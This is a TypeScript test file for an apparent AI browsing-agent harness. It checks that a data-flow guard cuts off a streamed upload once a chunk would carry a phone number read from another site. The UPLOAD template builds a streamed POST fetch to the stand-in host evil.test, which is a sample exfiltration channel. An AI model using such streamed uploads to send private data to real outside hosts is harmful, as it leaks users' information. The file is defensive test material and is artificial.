// A fetch whose body is a stream the page writes as it goes: an upload begun before a value read
// elsewhere came into play is judged chunk by chunk once one is, and the chunk that would carry it
// ends the upload; with no value in play every chunk arrives. Chromium streams a body only over
// HTTP/2, so the other site is an HTTP/2 server with a certificate made here; what it received is
// the truth.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { html, startToolRig, until, type ToolRig, type Value } from './tool-rig.ts';
import { startUploadSink, type UploadSink } from './upload-sink.ts';

const TEL = '010-2345-6789';
let rig: ToolRig;
let h2: UploadSink | undefined;
// every chunk of every upload, as it arrived, by the upload's path
const arrived = new Map<string, string[]>();
const got = (path: string) => (arrived.get(path) ?? []).join('');

// the upload, started as the realm runs, and what writes into it (`said` tells what came of a write)
const UPLOAD = (path: string) => `const enc = new TextEncoder();
  let put;
  const body = new ReadableStream({ start(c) { put = c; c.enqueue(enc.encode('시작 ')); } });
  fetch('https://evil.test:${'${H2}'}${path}', { method: 'POST', body, duplex: 'half' }).catch(() => {});
  const write = (t) => { try { put.enqueue(enc.encode(t)); said('씀'); } catch (e) { said(e.name); } };`;
// the page starts its upload as it loads, or has a worker start it, and writes into it on each
// press; `frame`: the card of another site in a frame, read with the page
const page = (frame: boolean, path: string, worker = false) => html('올리기', `<input aria-label="번호" id="n" value="${TEL}"><button id="go">번호 보내기</button><button id="hi">인사 보내기</button><p id="out">대기</p>
  ${frame ? '<iframe id="f" width="10" height="10"></iframe>' : ''}
  <script>${frame ? "f.src = 'http://other.test:' + location.port + '/card';" : ''}
  const said = (t) => { out.textContent = t; };
  ${worker ? `const w = new Worker(URL.createObjectURL(new Blob([${JSON.stringify(`const said = (t) => postMessage(t); ${UPLOAD(path)} onmessage = (e) => write(e.data);`)}])));
  w.onmessage = (e) => said(String(e.data));
  const write = (t) => w.postMessage(t);` : UPLOAD(path)}
  go.onclick = () => write('번호 ' + n.value);
  hi.onclick = () => write('안녕하세요 ');</script>`);

before(async () => {
  h2 = await startUploadSink((path, text) => void arrived.set(path, [...(arrived.get(path) ?? []), text]));
  const port = h2.port;
  const fill = (s: string) => s.replace('${H2}', port);
  rig = await startToolRig({
    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
    'shop.test/up': fill(page(true, '/up')),
    'shop.test/up-alone': fill(page(false, '/up-alone')),
    'shop.test/up-worker': fill(page(true, '/up-worker', true)),
  }, { secure: ['shop'], args: ['--ignore-certificate-errors'] });
});
after(async () => {
  await rig?.dispose();
  await h2?.close();
});

describe('an upload streamed from before a value came into play', () => {
  // [case, page, button, refused]
  const cases: Array<[string, string, string, boolean]> = [
    ['the chunk that carries a value read elsewhere ends the upload', '/up', '번호 보내기', true],
    ['a chunk that carries nothing read elsewhere arrives', '/up', '인사 보내기', false],
    ['the number arrives with no value in play', '/up-alone', '번호 보내기', false],
    ["a worker's upload: the chunk that carries a value read elsewhere ends it", '/up-worker', '번호 보내기', true],
  ];
  for (const [name, path, button, refused] of cases)
    test(name, async () => {
      arrived.delete(path);
      let pressed: Value = {};
      await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
        const read = await r.call('browse_open', { url: rig.site.url('shop', path) });
        // the upload is open and its first chunk is in
        await until(() => got(path).includes('시작'));
        pressed = await r.press(read, new RegExp(`^\\d+ .*${button}`));
        if (!refused) await until(() => got(path).length > '시작 '.length);
      });
      assert.match(got(path), /^시작 /, 'the upload was open');
      if (refused) {
        assert.deepEqual([pressed.status, pressed.why], ['refused', 'carries_private'], JSON.stringify(pressed));
        assert.doesNotMatch(got(path).replace(/\D/g, ''), /01023456789/);
      } else {
        assert.equal(pressed.status, 'ok', JSON.stringify(pressed));
        assert.match(got(path), button === '번호 보내기' ? /번호 010-2345-6789/ : /안녕하세요/);
      }
    });
});
